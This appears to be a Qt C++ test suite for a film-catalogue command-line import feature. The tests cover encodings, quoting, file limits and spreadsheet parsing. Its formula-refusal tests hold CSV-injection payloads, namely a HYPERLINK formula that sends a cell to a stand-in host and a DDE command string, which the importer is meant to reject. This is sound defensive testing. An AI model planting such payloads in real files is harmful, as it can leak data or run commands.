// The import as a script runs it: the real executable on a file, its report,
// its exit status and the films the table holds after.
#include <QProcess>
#include <QtTest>
#include <sys/stat.h>

#include "tests/support/CliFixture.h"
#include "tests/support/Catalogue.h"
#include "tests/support/FileBytes.h"
#include "tests/support/SmallCatalogue.h"

namespace {

QString Quoted(QString value)
{
    return '"' + value.replace('"', "\"\"") + '"';
}

// "a" as another program may have left it: a poster, two lines of
// description, a category, a location and a loan, none of them the defaults.
const Film StoredA = {
    "a", "/affiches/a.jpg", "Un long résumé.\r\nSur deux lignes.", "Policier", "r1", "Screemer", "2", "paul"};

}   // namespace

class TestImport : public QObject
{
    Q_OBJECT

private slots:
    void exportThenReplaceChangesNothing();
    void replacedFilmKeepsWhatTheFileDoesNotGive_data();
    void replacedFilmKeepsWhatTheFileDoesNotGive();
    void titleOfSeveralRecordsIsNotReplaced();
    void unclosedQuoteRefusesTheWholeFile_data();
    void unclosedQuoteRefusesTheWholeFile();
    void encodingIsDecidedForTheWholeFile_data();
    void encodingIsDecidedForTheWholeFile();
    void onlyRegularFilesOfBoundedSizeAreRead_data();
    void onlyRegularFilesOfBoundedSizeAreRead();
    void formulasAreRefused_data();
    void formulasAreRefused();
    void controlCharactersAreRefused_data();
    void controlCharactersAreRefused();
    void newFilmsAreStoredAsTheAddWindowStoresThem_data();
    void newFilmsAreStoredAsTheAddWindowStoresThem();
    void listsComeInWhole_data();
    void listsComeInWhole();
    void sheetsComeInWhole_data();
    void sheetsComeInWhole();
    void realSheetsComeInAsTheirCsv_data();
    void realSheetsComeInAsTheirCsv();
    void aRemakeOfAStoredFilmGetsItsYear();
    void binaryFilesAreNamed();
    void sheetWithADamagedPartIsRefused_data();
    void sheetWithADamagedPartIsRefused();
    void titleHoldingANulIsRefusedWhole();
    void postersAreCopiedIntoTheCatalogue();
    void movedCatalogueFindsItsPosters();
};

void TestImport::exportThenReplaceChangesNothing()
{
    // The export has neither descriptions nor posters: replacing from it
    // must not put the defaults in their place.
    CatalogueDir dir;
    {
        const std::unique_ptr<Table> table = dir.Open();
        AddFilm(*table, StoredA);
        AddFilm(*table, {"b", "/affiches/b.png", "Résumé de b.", "", "?", "DVD Rip", "4", ""});
    }
    const QStringList before = SortedFilms(dir.Path());
    QCOMPARE(Filmorel(dir.Path(), {"export", "films.xls"}).code, 0);
    const Outcome outcome = Filmorel(dir.Path(), {"import", "--replace", "films.xls"});
    QCOMPARE(outcome.err, QString());
    QCOMPARE(outcome.code, 0);
    QVERIFY2(outcome.out.contains("\n2 films importés (dont 2 remplacés)"), qPrintable(outcome.out));
    QCOMPARE(SortedFilms(dir.Path()), before);
}

void TestImport::replacedFilmKeepsWhatTheFileDoesNotGive_data()
{
    QTest::addColumn<QString>("csv");
    QTest::addColumn<QString>("after");   // "a" after its replacement

    QTest::newRow("only title, quality and description")
        << "Titre;Qualité;Description\na;4;Un autre résumé\n"
        << "a|/affiches/a.jpg|Un autre résumé|Policier|r1|Screemer|4|paul";
    QTest::newRow("empty cells: kept, but no category and at home")
        << "Titre;Qualité;Son/Image;Catégorie;Rangement;Description;Affiche;Prêté à\na;;;;;;;\n"
        << "a|/affiches/a.jpg|Un long résumé.\r\nSur deux lignes.||r1|Screemer|2|";
    QTest::newRow("every column given") << "Titre;Qualité;Son/Image;Catégorie;Rangement;Description;Affiche;Prêté à\n"
                                           "a;*;DVD Rip;western;r7;Court;affiches/b.jpg;jean\n"
                                        << "a|%1/affiches/b.jpg|Court|Western|r7|DVD Rip|1|jean";
}

void TestImport::replacedFilmKeepsWhatTheFileDoesNotGive()
{
    QFETCH(QString, csv);
    QFETCH(QString, after);
    CatalogueDir dir;
    {
        const std::unique_ptr<Table> table = dir.Open();
        AddFilm(*table, StoredA);
    }
    QVERIFY(QDir(dir.Path()).mkdir("affiches"));
    WriteFile(dir.File("affiches/b.jpg"), "JPEG");
    WriteFile(dir.File("films.csv"), csv.toUtf8());
    const Outcome outcome = Filmorel(dir.Path(), {"import", "--replace", "films.csv"});
    QCOMPARE(outcome.err, QString());
    QCOMPARE(outcome.code, 0);
    QCOMPARE(SortedFilms(dir.Path()), QStringList{after.arg(dir.Path())});
}

void TestImport::titleOfSeveralRecordsIsNotReplaced()
{
    // Another program wrote "x" twice; a deleted record before them counts
    // in the numbers, as the check counts records.
    CatalogueDir dir;
    {
        const std::unique_ptr<Table> table = dir.Open();
        AddFilm(*table, {"gone", "/g.jpg", "D", "", "?", "DVD Rip", "1", ""});
        AddFilm(*table, {"x", "/x1.jpg", "Premier", "", "?", "DVD Rip", "1", ""});
        AddFilm(*table, {"y", "/y.jpg", "D", "", "?", "DVD Rip", "1", ""});
        AddFilm(*table, {"x", "/x2.jpg", "Second", "", "?", "DVD Rip", "2", ""});
        table->First();
        table->Edit();
        table->Delete();
    }
    const QStringList before = SortedFilms(dir.Path());
    WriteFile(dir.File("films.csv"), "Titre;Qualité\nx;4\ny;3\n");
    const Outcome outcome = Filmorel(dir.Path(), {"import", "--replace", "films.csv"});
    QCOMPARE(outcome.code, 1);
    QCOMPARE(outcome.err + Refused(outcome),
             QStringLiteral("ligne 2 : le titre « x » est celui de 2 films du catalogue (fiches 2 et "
                            "4) : ligne refusée, rien n'est remplacé.\n"));
    QVERIFY2(outcome.out.contains("\n1 films importés (dont 1 remplacés)"), qPrintable(outcome.out));
    QCOMPARE(SortedFilms(dir.Path()), QStringList({before[0], before[1], "y|/y.jpg|D||?|DVD Rip|3|"}));
}

void TestImport::unclosedQuoteRefusesTheWholeFile_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QString>("error");

    QTest::newRow("in the middle") << QByteArray("Titre,Qualité,Son/Image,Description\nb,1,DVD Rip,court\n"
                                                 "c,2,DVD Rip,\"ouvert\nd,3,DVD Rip,x\r\ne,3,DVD Rip,x\n")
                                   << "Ligne 3 : un guillemet ouvert à cette ligne n'est jamais fermé ; fichier "
                                      "refusé, rien n'est importé.\n";
    QTest::newRow("after a closed one over two lines")
        << QByteArray("Titre\t\"Qualité\"\tSon/Image\tDescription\nb\t1\tDVD Rip\t\"deux\r\nlignes\"\n"
                      "c\t2\tDVD Rip\t\"\"\"fin\"\"\n")
        << "Ligne 4 : un guillemet ouvert à cette ligne n'est jamais fermé ; fichier refusé, rien n'est importé.\n";
}

void TestImport::unclosedQuoteRefusesTheWholeFile()
{
    QFETCH(QByteArray, file);
    QFETCH(QString, error);
    CatalogueDir dir;
    WriteFile(dir.File("films.csv"), file);
    const QByteArray before = dir.Fingerprint();
    const Outcome outcome = Filmorel(dir.Path(), {"import", "films.csv"});
    QCOMPARE(outcome.code, 1);
    QCOMPARE(outcome.err, error);
    QCOMPARE(dir.Fingerprint(), before);
}

void TestImport::encodingIsDecidedForTheWholeFile_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QString>("encoding");
    QTest::addColumn<QString>("refused");      // standard error
    QTest::addColumn<QStringList>("titles");   // in the table after

    const QByteArray head = "Titre;Qualit\xc3\xa9;Son/Image;Description\n";
    QTest::newRow("UTF-8 with one Windows-1252 line")
        << head + "\xc3\xa9t\xc3\xa9;1;DVD Rip;\nl'\xe9t\xe9 2;1;DVD Rip;\nno\xc3\xabl;2;DVD Rip;\n"
        << "UTF-8"
        << "ligne 3 : caractères illisibles en UTF-8.\n"
        << QStringList{"noël", "été"};
    QTest::newRow("UTF-8, a broken line inside a quoted description keeps the next lines")
        << head + "b;1;DVD Rip;\"ligne un\nligne \xe9 deux\"\nc;2;DVD Rip;\xc3\xa9t\xc3\xa9\n"
        << "UTF-8"
        << "ligne 2 : caractères illisibles en UTF-8 à la ligne 3.\n"
        << QStringList{"c"};
    QTest::newRow("refusals of reading and of checking in line order")
        << head + "b;bon;DVD Rip;\n\xe9t\xe9;1;DVD Rip;\nc;1;DVD Rip;x;y\nd;1;DVD Rip;\xc3\xa9\n"
        << "UTF-8"
        << "ligne 2 : qualité « bon » illisible (un nombre, une fraction comme 8/10 ou des étoiles)\nligne 3 : "
           "caractères illisibles en UTF-8.\n"
           "ligne 4 : valeur hors des colonnes de l'en-tête.\n"
        << QStringList{"d"};
    QTest::newRow("Windows-1252 with its own signs: ’ œ € …")
        << QByteArray("Titre;Qualit\xe9;Son/Image\nl\x92\x9cuvre \x80\x85;1;DVD Rip\n") << "Windows-1252" << QString()
        << QStringList{"l’œuvre €…"};
    QTest::newRow("Windows-1252 that forms one UTF-8 pair by chance")
        << QByteArray("Titre;Qualit\xe9;Son/Image\ncaf\xe9;1;DVD Rip\n\xc2\xa9 copie;2;DVD Rip\n") << "Windows-1252"
        << QString() << QStringList{"café", "â© copie"};
}

void TestImport::encodingIsDecidedForTheWholeFile()
{
    QFETCH(QByteArray, file);
    QFETCH(QString, encoding);
    QFETCH(QString, refused);
    QFETCH(QStringList, titles);
    CatalogueDir dir;
    WriteFile(dir.File("films.csv"), file);
    const Outcome outcome = Filmorel(dir.Path(), {"import", "films.csv"});
    QCOMPARE(outcome.err + Refused(outcome), refused);
    QCOMPARE(outcome.code, refused.isEmpty() ? 0 : 1);
    QVERIFY2(outcome.out.contains("fichier lu en " + encoding + "."), qPrintable(outcome.out));
    QStringList seen;
    for (const Film &film : ReadAllFilms(dir.Path()))
        seen << film.title;
    seen.sort();
    QCOMPARE(seen, titles);
}

void TestImport::onlyRegularFilesOfBoundedSizeAreRead_data()
{
    QTest::addColumn<QString>("file");   // "%1" is the scratch folder
    QTest::addColumn<QString>("error");

    QTest::newRow("endless device") << "/dev/zero"
                                    << "« /dev/zero » n'est pas un fichier ordinaire.\n";
    QTest::newRow("FIFO without a writer") << "%1/tube"
                                           << "« %1/tube » n'est pas un fichier ordinaire.\n";
    QTest::newRow("folder") << "%1/image"
                            << "« %1/image » est un dossier, pas un fichier.\n";
    QTest::newRow("above the limit") << "%1/immense.csv"
                                     << "Le fichier à importer « %1/immense.csv » est trop grand (257 Mo ; au "
                                        "plus 256 Mo)\n";
}

void TestImport::onlyRegularFilesOfBoundedSizeAreRead()
{
    QFETCH(QString, file);
    QFETCH(QString, error);
    CatalogueDir dir;
    QVERIFY(QDir(dir.Path()).mkdir("image"));
    QCOMPARE(::mkfifo(QFile::encodeName(dir.File("tube")).constData(), 0600), 0);
    {
        // Sparse: the size is refused before a byte is read.
        QFile huge(dir.File("immense.csv"));
        QVERIFY(huge.open(QIODevice::WriteOnly));
        QVERIFY(huge.write("Titre\n") == 6);
        QVERIFY(huge.resize(qint64(257) << 20));
    }
    const QByteArray before = dir.Fingerprint();
    const Outcome outcome = Filmorel(dir.Path(), {"import", file.replace("%1", dir.Path())});
    QCOMPARE(outcome.err, error.replace("%1", dir.Path()));
    QCOMPARE(outcome.code, 1);
    QCOMPARE(dir.Fingerprint(), before);
}

void TestImport::formulasAreRefused_data()
{
    QTest::addColumn<QString>("column");   // of the file
    QTest::addColumn<QString>("value");
    QTest::addColumn<bool>("refused");

    // A spreadsheet would run these.
    QTest::newRow("link that sends a cell away") << "Titre"
                                                 << "=HYPERLINK(\"http://exemple.fr/?\"&A2;\"Cliquez\")" << true;
    QTest::newRow("equals sign, whatever follows") << "Titre"
                                                   << "= la vie est belle" << true;
    QTest::newRow("blanks before the equals sign") << "Titre"
                                                   << "  =1+1" << true;
    QTest::newRow("command through another program") << "Titre"
                                                     << "+cmd|' /C calc'!A0" << true;
    QTest::newRow("at sign and a function") << "Titre"
                                            << "@SUM(1)" << true;
    QTest::newRow("minus and a sum") << "Titre"
                                     << "-2+3" << true;
    QTest::newRow("location") << "Rangement"
                              << "-A1&A2" << true;
    QTest::newRow("loan") << "Prêté à"
                          << "@A1*2" << true;
    QTest::newRow("description") << "Description"
                                 << "=HYPERLINK(\"http://exemple.fr\")\nSuite du résumé." << true;
    QTest::newRow("description after a line break") << "Description"
                                                    << "\n=1+1" << true;
    // Titles that only begin like one.
    QTest::newRow("number of degrees") << "Titre"
                                       << "-30 degrés" << false;
    QTest::newRow("plus one") << "Titre"
                              << "+1" << false;
    QTest::newRow("at home") << "Titre"
                             << "@home" << false;
    QTest::newRow("dash and a blank") << "Titre"
                                      << "- l'été, à 2,5 km" << false;
    QTest::newRow("signs inside") << "Titre"
                                  << "a=b+c" << false;
    QTest::newRow("description as a list") << "Description"
                                           << "- des acteurs connus, un réalisateur" << false;
}

void TestImport::formulasAreRefused()
{
    QFETCH(QString, column);
    QFETCH(QString, value);
    QFETCH(bool, refused);
    CatalogueDir dir;
    QMap<QString, QString> row = {{"Titre", "t"}, {"Qualité", "1"}, {"Son/Image", "DVD Rip"}};
    row[column] = value;
    // Quoted, for the values with quotes and line breaks.
    QStringList cells;
    for (const QString &v : row.values())
        cells << Quoted(v);
    WriteFile(dir.File("films.tsv"), (QStringList(row.keys()).join('\t') + '\n' + cells.join('\t') + '\n').toUtf8());

    const Outcome outcome = Filmorel(dir.Path(), {"import", "films.tsv"});
    if (refused) {
        QCOMPARE(outcome.code, 1);
        const QString said = outcome.err + Refused(outcome);
        QVERIFY2(said.startsWith("ligne 2 : la valeur « ")
                     && said.contains("serait prise pour une formule par un tableur"),
                 qPrintable(said));
        QCOMPARE(ReadAllFilms(dir.Path()).size(), 0);
    } else {
        QCOMPARE(outcome.err, QString());
        QCOMPARE(outcome.code, 0);
        const QList<Film> films = ReadAllFilms(dir.Path());
        QCOMPARE(films.size(), 1);
        QVERIFY(films[0].Values().contains(value));
    }
}

void TestImport::controlCharactersAreRefused_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QString>("error");

    const QByteArray head = "Titre;Qualit\xc3\xa9;Son/Image;Rangement;Description\n";
    QTest::newRow("DEL in a title") << head + "a\x7f;1;DVD Rip;;\n"
                                    << "ligne 2 : caractère de contrôle dans la colonne Film.\n";
    QTest::newRow("C1 in a description") << head + "a;1;DVD Rip;;fin\xc2\x85suite\n"
                                         << "ligne 2 : caractère de contrôle dans la colonne Descrip.\n";
    QTest::newRow("C1 in a location") << head + "a;1;DVD Rip;r\xc2\x9f;\n"
                                      << "ligne 2 : caractère de contrôle dans la colonne Ranger.\n";
    QTest::newRow("Windows-1252 byte with no sign")
        << QByteArray("Titre;Qualit\xe9;Son/Image\nr\xe9sum\x81;1;DVD Rip\n")
        << "ligne 2 : caractère de contrôle dans la colonne Film.\n";
}

void TestImport::controlCharactersAreRefused()
{
    QFETCH(QByteArray, file);
    QFETCH(QString, error);
    CatalogueDir dir;
    WriteFile(dir.File("films.csv"), file);
    const Outcome outcome = Filmorel(dir.Path(), {"import", "films.csv"});
    QCOMPARE(outcome.err + Refused(outcome), error);
    QCOMPARE(outcome.code, 1);
    QCOMPARE(ReadAllFilms(dir.Path()).size(), 0);
}

void TestImport::newFilmsAreStoredAsTheAddWindowStoresThem_data()
{
    QTest::addColumn<QString>("csv");
    QTest::addColumn<QString>("film");   // "%1" is the scratch folder

    QTest::newRow("defaults for what the file does not give")
        << "Titre;Qualité;Son/Image\nb;1;DVD Rip\n"
        << "b|%1/image/logo.jpg|" + NoDescription + "||?|DVD Rip|1|";
    QTest::newRow("description composed, with CR LF line ends")
        << QString::fromUtf8("Titre;Qualité;Son/Image;Description\nb;2;Screemer;\"e\u0301te\u0301\nhiver\"\n")
        << "b|%1/image/logo.jpg|été\r\nhiver||?|Screemer|2|";
    QTest::newRow("quality with a blank before it") << "Titre;Qualité;Son/Image\nb; 3;dvd rip\n"
                                                    << "b|%1/image/logo.jpg|" + NoDescription + "||?|DVD Rip|3|";
}

void TestImport::newFilmsAreStoredAsTheAddWindowStoresThem()
{
    QFETCH(QString, csv);
    QFETCH(QString, film);
    CatalogueDir dir;
    WriteFile(dir.File("films.csv"), csv.toUtf8());
    const Outcome outcome = Filmorel(dir.Path(), {"import", "films.csv"});
    QCOMPARE(outcome.err, QString());
    QCOMPARE(outcome.code, 0);
    QCOMPARE(SortedFilms(dir.Path()), QStringList{film.arg(dir.Path())});
}

namespace {
QByteArray Utf16(const QString &text, bool little)
{
    QByteArray bytes = little ? QByteArray("\xFF\xFE") : QByteArray("\xFE\xFF");
    for (const QChar c : text) {
        const char high = char(c.unicode() >> 8), low = char(c.unicode() & 0xFF);
        bytes += little ? low : high;
        bytes += little ? high : low;
    }
    return bytes;
}

// A film as SortedFilms gives it, with the default poster.
QString New(const QString &title, const QString &description = NoDescription, const QString &category = "",
            const QString &location = "?", const QString &source = "", const QString &quality = "",
            const QString &borrower = "")
{
    return QStringList{title, "%1/image/logo.jpg", description, category, location, source, quality, borrower}.join(
        '|');
}
}   // namespace

// Each layout as its source writes it: every data line ends as a film, in
// another film, or in the report with its reason.
void TestImport::listsComeInWhole_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QStringList>("args");
    QTest::addColumn<QStringList>("films");
    QTest::addColumn<QStringList>("said");   // in the report, in this order

    const QString tabbed = QString::fromUtf8("Titre\tNote\tPrêté à\r\nAlien\t4\tDisponible\r\nÉté\t2\tpaul\r\n");
    const QStringList tabbedFilms{New("alien", NoDescription, "", "?", "", "3"),
                                  New("été", NoDescription, "", "?", "", "2", "paul")};
    QTest::newRow("Unicode text, little endian")
        << Utf16(tabbed, true) << QStringList() << tabbedFilms << QStringList{"fichier lu en UTF-16 LE"};
    QTest::newRow("Unicode text, big endian")
        << Utf16(tabbed, false) << QStringList() << tabbedFilms << QStringList{"fichier lu en UTF-16 BE"};
    QTest::newRow("titles without a heading")
        << QByteArray("Paris, Texas\nLe Dernier Metro\n\nM, le maudit\n") << QStringList()
        << QStringList{New("le dernier metro"), New("m, le maudit"), New("paris, texas")}
        << QStringList{"Liste de titres : chaque ligne est un titre entier.", "3 films importés"};
    QTest::newRow("titles under a heading")
        << QByteArray("Titre\r\nParis, Texas\r\n\"Paris; Texas\"\r\n") << QStringList()
        << QStringList{New("paris, texas"), New("paris; texas")} << QStringList{"2 films importés"};
    QTest::newRow("remakes, and the same film again")
        << QByteArray("Title,Year,Format\nKing Kong,1933,DVD\nKing Kong,1976,VHS\nKing Kong,2005,\n"
                      "King Kong,1933,Blu-ray\nPsychose,1960,\nPsychose,,\n")
        << QStringList()
        << QStringList{New("king kong", "Année : 1933\r\nAutre exemplaire : Blu-ray", "", "?", "DVD Rip"),
                       New("king kong (1976)", "Année : 1976\r\nSupport : VHS", "", "?", "DVD Rip"),
                       New("king kong (2005)", "Année : 2005"), New("psychose", "Année : 1960")}
        << QStringList{"Titres déjà pris par un film d'une autre année",
                       "ligne 5 : même film que la ligne 2 (« king "
                       "kong ») : réuni à lui (Autre exemplaire : Blu-ray)",
                       "ligne 7 : même film que la ligne 6 (« psychose ») : réuni à lui, rien de plus à garder",
                       "4 films importés (dont 0 remplacés), 0 ignorés, 0 lignes refusées, 2 réunies"};
    // Titles are text, never a pattern of the messages.
    QTest::newRow("a title with a percent sign, remade and again")
        << QByteArray("Title,Year\nLe %2,1990\nLe %2,2000\nLe %2,1990\n") << QStringList()
        << QStringList{New("le %2", "Année : 1990"), New("le %2 (2000)", "Année : 2000")}
        << QStringList{"ligne 4 : même film que la ligne 2 (« le %2 ») : réuni à lui, rien de plus à garder"};
    QTest::newRow("two films on one shelf")
        << QByteArray("Titre;Emplacement\na;salon - étagère 1\nb;Salon - Étagère 1\nc;chambre\n") << QStringList()
        << QStringList{New("a", "Emplacement : salon - étagère 1"), New("b", "Emplacement : salon - étagère 1"),
                       New("c", NoDescription, "", "chambre")}
        << QStringList{"Emplacements partagés par plusieurs films", "3 films importés"};
    // A collection manager's export: loans, a shared shelf, media, a title
    // the table's code page cannot hold.
    QTest::newRow("collection manager")
        << QString("Title,Original Title,Year,Format,Genre,Director,Rating,Location,Loaned To,Loan Date,Notes,"
                   "Cover Image\nAlien,,1979,Blu-ray,Horror,Ridley Scott,9,Shelf 1,,,,\n"
                   "Heat,,1995,DVD,Crime,Michael Mann,8,Shelf 1,Paul,2024-01-02,Great,\n"
                   "Ran,乱,1985,4K UHD,\"Drama, War\",Akira Kurosawa,10,Shelf 2,Disponible,,,\n")
               .toUtf8()
        << QStringList()
        << QStringList{New("alien",
                           "Année : 1979\r\nRéalisateur : Ridley Scott\r\nEmplacement : shelf 1\r\nSupport : Blu-ray",
                           "Horreur", "?", "DVD Rip", "4"),
                       New("heat", "Année : 1995\r\nRéalisateur : Michael Mann\r\nEmplacement : shelf 1\r\n\r\nGreat",
                           "Policier", "?", "DVD Rip", "3", "Paul"),
                       New("ran", "Année : 1985\r\nRéalisateur : Akira Kurosawa\r\nSupport : 4K UHD", "Guerre",
                           "shelf 2", "DVD Rip", "4")}
        << QStringList{"Qualité : notes de la colonne « Rating » sur 10",
                       "ligne 4 : la valeur « 乱 » de la colonne « Original Title » n'est pas reprise dans la "
                       "description : le caractère « 乱 » n'existe pas",
                       "3 films importés (dont 0 remplacés), 0 ignorés, 0 lignes refusées"};
    QTest::newRow("diary export whose highest rating is 4")
        << QByteArray("Date,Name,Year,Diary URI,Rating\n2024-01-01,Alien,1979,https://x.example/1,4\n"
                      "2024-01-02,Heat,1995,https://x.example/2,2.5\n")
        << QStringList()
        << QStringList{New("alien", "Année : 1979", "", "?", "", "3"), New("heat", "Année : 1995", "", "?", "", "2")}
        << QStringList{"« Date », « Diary URI »", "sur 5 (export de journal de films"};
    QTest::newRow("score out of 20") << QByteArray("Titre;Note\na;16\nb;10\n") << QStringList()
                                     << QStringList{New("a", NoDescription, "", "?", "", "3"),
                                                    New("b", NoDescription, "", "?", "", "2")}
                                     << QStringList{"sur 20 (la plus haute note de la colonne est 16)"};
    QTest::newRow("scale from the heading") << QByteArray("Titre;Note /10\na;5\n") << QStringList()
                                            << QStringList{New("a", NoDescription, "", "?", "", "2")}
                                            << QStringList{"sur 10 (d'après l'en-tête « Note /10 »)"};
    QTest::newRow("scale given") << QByteArray("Titre;Note\na;50\n") << QStringList{"--scale", "100"}
                                 << QStringList{New("a", NoDescription, "", "?", "", "2")}
                                 << QStringList{"sur 100 (--scale)"};
    QTest::newRow("stars beside numbers")
        << QString("Titre;Note\na;★★★\nb;*****\nc;8\nd;★★☆☆☆\n").toUtf8() << QStringList()
        << QStringList{New("a", NoDescription, "", "?", "", "3"), New("b", NoDescription, "", "?", "", "4"),
                       New("c", NoDescription, "", "?", "", "3"), New("d", NoDescription, "", "?", "", "2")}
        << QStringList{"sur 10", "étoiles comptées telles quelles (3 films)"};
    QTest::newRow("genre lists and French genres")
        << QString("Titre;Genre\na;Drama, War\nb;Adventure, Drama, Western\nc;Comédie dramatique\nd;Cape et épée\n")
               .toUtf8()
        << QStringList()
        << QStringList{New("a", NoDescription, "Guerre"), New("b", NoDescription, "Western"),
                       New("c", NoDescription, "Comédie"), New("d", NoDescription, "Aventure")}
        << QStringList{"« Drama, War » → « Guerre » (1 film)"};
    QTest::newRow("borrowers who mean at home")
        << QByteArray("Titre;Prêté à\na;Disponible\nb;non\nc;-\nd;Jean\n") << QStringList()
        << QStringList{New("a"), New("b"), New("c"), New("d", NoDescription, "", "?", "", "", "Jean")}
        << QStringList{"4 films importés"};
    QTest::newRow("flattened export: media type and identifiers")
        << QByteArray("title,metadata.media_type,ids.slug,ids.site,tags\nalien,bluray,alien-1979,s0078748,Sci\n")
        << QStringList() << QStringList{New("alien", "Support : bluray\r\n\r\ntags : Sci", "", "?", "DVD Rip")}
        << QStringList{"laissés de côté (--keep-ids pour les garder) : « ids.slug », « ids.site »."};
    QTest::newRow("identifiers kept when asked")
        << QByteArray("title,ids.slug\nalien,alien-1979\n") << QStringList{"--keep-ids"}
        << QStringList{New("alien", "ids.slug : alien-1979")} << QStringList{"« ids.slug »."};
}

void TestImport::listsComeInWhole()
{
    QFETCH(QByteArray, file);
    QFETCH(QStringList, args);
    QFETCH(QStringList, films);
    QFETCH(QStringList, said);
    CatalogueDir dir;
    WriteFile(dir.File("films.txt"), file);
    const Outcome outcome = Filmorel(dir.Path(), QStringList{"import"} + args + QStringList{"films.txt"});
    QCOMPARE(outcome.err, QString());
    QCOMPARE(outcome.code, 0);
    QStringList expected;
    for (const QString &film : films)
        expected << film.arg(dir.Path());
    expected.sort();
    QCOMPARE(SortedFilms(dir.Path()), expected);
    qsizetype from = 0;
    for (const QString &part : said) {
        const qsizetype at = outcome.out.indexOf(part, from);
        QVERIFY2(at >= 0, qPrintable(part + "\n---\n" + outcome.out));
        from = at + part.size();
    }
    // Nothing of the report is cut.
    QVERIFY(!outcome.out.contains(QStringLiteral("[…]")));
}

void TestImport::sheetsComeInWhole_data()
{
    QTest::addColumn<QString>("fixture");
    QTest::addColumn<QStringList>("films");

    QTest::newRow("ods") << "films.ods"
                         << QStringList{
                                New("007 spectre", "Deux\r\nlignes", "", "?", "", "2"),
                                New("le mépris", "Année : 1963\r\n\r\nVu le : 15/03/2023", "Dramatique", "?", "", "2"),
                                New("paris, texas", "Année : 1984", "Dramatique", "?", "", "4")};
    QTest::newRow("xlsx")
        << "films.xlsx"
        << QStringList{New("blade runner", "Année : 1982\r\nDurée : 117", "Science Fiction", "?", "", "4"),
                       New("das boot", "Année : 1981\r\nDurée : 149\r\n\r\nPrix : 12,50", "Guerre", "?", "", "4"),
                       New("paris, texas", "Année : 1984", "", "?", "", "3")};
    // The exchange file's heading: its values as they are, "007" and "3/5"
    // as text, a leading apostrophe and an equals sign kept.
    QTest::newRow("exchange sheet") << "exchange.ods"
                                    << QStringList{"'Round Midnight|/img/a.jpg|=1+1\r\nsuite|Concert|007|DVD Rip|3|",
                                                   "Le Mépris||||3/5|||Paul"};
}

void TestImport::sheetsComeInWhole()
{
    QFETCH(QString, fixture);
    QFETCH(QStringList, films);
    CatalogueDir dir;
    const Outcome outcome =
        Filmorel(dir.Path(), {"import", QStringLiteral(FILMOREL_SOURCE_DIR "/tests/fixtures/import/") + fixture});
    QCOMPARE(outcome.err, QString());
    QCOMPARE(outcome.code, 0);
    QStringList expected;
    for (const QString &film : films)
        expected << film.arg(dir.Path());
    expected.sort();
    QCOMPARE(SortedFilms(dir.Path()), expected);
}

// Sheets that LibreOffice saved from a CSV (scripts/fixtures/
// make_import_sheets.py): the same films as from the CSV itself.
void TestImport::realSheetsComeInAsTheirCsv_data()
{
    QTest::addColumn<QString>("sheet");
    QTest::newRow("ods") << "libreoffice_list.ods";
    QTest::newRow("xlsx") << "libreoffice_list.xlsx";
}

void TestImport::realSheetsComeInAsTheirCsv()
{
    QFETCH(QString, sheet);
    const QString fixtures = QStringLiteral(FILMOREL_SOURCE_DIR "/tests/fixtures/import/");
    CatalogueDir fromCsv, fromSheet;
    QCOMPARE(Filmorel(fromCsv.Path(), {"import", fixtures + "libreoffice_list.csv"}).code, 0);
    const Outcome outcome = Filmorel(fromSheet.Path(), {"import", fixtures + sheet});
    QCOMPARE(outcome.err, QString());
    QCOMPARE(outcome.code, 0);
    const QStringList films = SortedFilms(fromCsv.Path()).replaceInStrings(fromCsv.Path(), "DIR");
    QCOMPARE(films.size(), 3);
    QCOMPARE(SortedFilms(fromSheet.Path()).replaceInStrings(fromSheet.Path(), "DIR"), films);
}

// A film of the catalogue says its year in its description: a list's film
// of the same title and another year is another film.
void TestImport::aRemakeOfAStoredFilmGetsItsYear()
{
    CatalogueDir dir;
    {
        const std::unique_ptr<Table> table = dir.Open();
        AddFilm(*table, {"nosferatu", "/n.jpg", "Année : 1922\r\nMuet.", "Horreur", "?", "", "4", ""});
    }
    WriteFile(dir.File("films.csv"), "Titre;Année\nNosferatu;2024\nNosferatu;1922\n");
    const Outcome outcome = Filmorel(dir.Path(), {"import", "films.csv"});
    QCOMPARE(outcome.code, 0);
    QVERIFY2(outcome.out.contains("ligne 3 : le film « nosferatu » existe déjà"), qPrintable(outcome.out));
    QCOMPARE(SortedFilms(dir.Path()), QStringList({New("nosferatu (2024)", "Année : 2024").arg(dir.Path()),
                                                   "nosferatu|/n.jpg|Année : 1922\r\nMuet.|Horreur|?||4|"}));
}

void TestImport::binaryFilesAreNamed()
{
    CatalogueDir dir;
    WriteFile(dir.File("films.xls"), QByteArray("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1\0\0\0\0PK\x03\x04", 16));
    const Outcome outcome = Filmorel(dir.Path(), {"import", "films.xls"});
    QCOMPARE(outcome.code, 1);
    QVERIFY2(outcome.err.startsWith("Le fichier « films.xls » est un classeur .xls (format binaire d'avant 2007), que "
                                    "l'import ne lit pas : ouvrez la liste dans le tableur et enregistrez-la au "
                                    "format .ods, .xlsx ou CSV"),
             qPrintable(outcome.err));
    QVERIFY(!outcome.err.contains("PK") && !outcome.err.contains(QChar(0xFFFD)));
}

// Posters of the list, relative to it or absolute, copied beside the
// catalogue under a free name; a missing one is said on its line.
// A sheet whose compressed content fails to inflate half-way, or whose
// entry claims more bytes than it holds: the reading stops there, with the
// sheet named as damaged, rather than asking the zip for more for ever.
void TestImport::sheetWithADamagedPartIsRefused_data()
{
    QTest::addColumn<QString>("fixture");
    QTest::addColumn<QString>("why");
    QTest::newRow("a part that fails to inflate") << "damaged_entry.xlsx"
                                                  << "à la ligne 1 : le texte s'arrête avant sa fin)";
    QTest::newRow("a part shorter than its recorded size") << "wrong_size_entry.xlsx"
                                                           << "à la ligne 2 : le texte s'arrête avant sa fin)";
}

void TestImport::sheetWithADamagedPartIsRefused()
{
    QFETCH(QString, fixture);
    QFETCH(QString, why);
    CatalogueDir dir;
    const Outcome outcome =
        Filmorel(dir.Path(), {"import", QStringLiteral(FILMOREL_SOURCE_DIR "/tests/fixtures/import/") + fixture});
    QCOMPARE(outcome.code, 1);
    QVERIFY2(outcome.err.contains(fixture + QStringLiteral(" » est endommagé")), qPrintable(outcome.err));
    // Said in French, the XML reader's English reason left out.
    QVERIFY2(outcome.err.contains(why), qPrintable(outcome.err));
    QVERIFY(SortedFilms(dir.Path()).isEmpty());
}

// A list of titles is read with no separator, which the reader knows as a
